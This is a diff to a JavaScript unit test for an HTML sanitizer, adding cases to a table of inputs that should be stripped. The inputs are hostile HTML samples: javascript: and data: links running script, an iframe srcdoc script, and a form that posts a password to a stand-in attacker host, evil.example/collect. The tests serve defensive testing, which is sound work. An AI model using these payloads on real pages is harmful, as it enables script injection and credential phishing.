@@ -37,6 +37,13 @@ describe('sanitizeResultHtml', () => {
     ['a mixed-case, blank-padded javascript: link', '<a href=" JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
     ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
     ['an embedded frame', '<iframe srcdoc="<script>alert(1)</script>"></iframe>ok', 'ok'],
+    [
+      'a form posting elsewhere, with its controls',
+      '<form action="https://evil.example/collect"><input name="password"><button>Sign in</button></form>ok',
+      'Sign inok',
+    ],
+    ['a text area and a list box, keeping their text', '<textarea>notes</textarea><select><option>a</option></select>ok', 'notesaok'],
+    ['a link that opens a window, downloads or pings', '<a href="https://terms.example.org/x" target="_blank" download ping="https://t.example/p">x</a>', '<a href="https://terms.example.org/x">x</a>'],
   ])('drops %s', (_case, html, expected) => {
     expect(sanitizeResultHtml(html)).toBe(expected);
   });
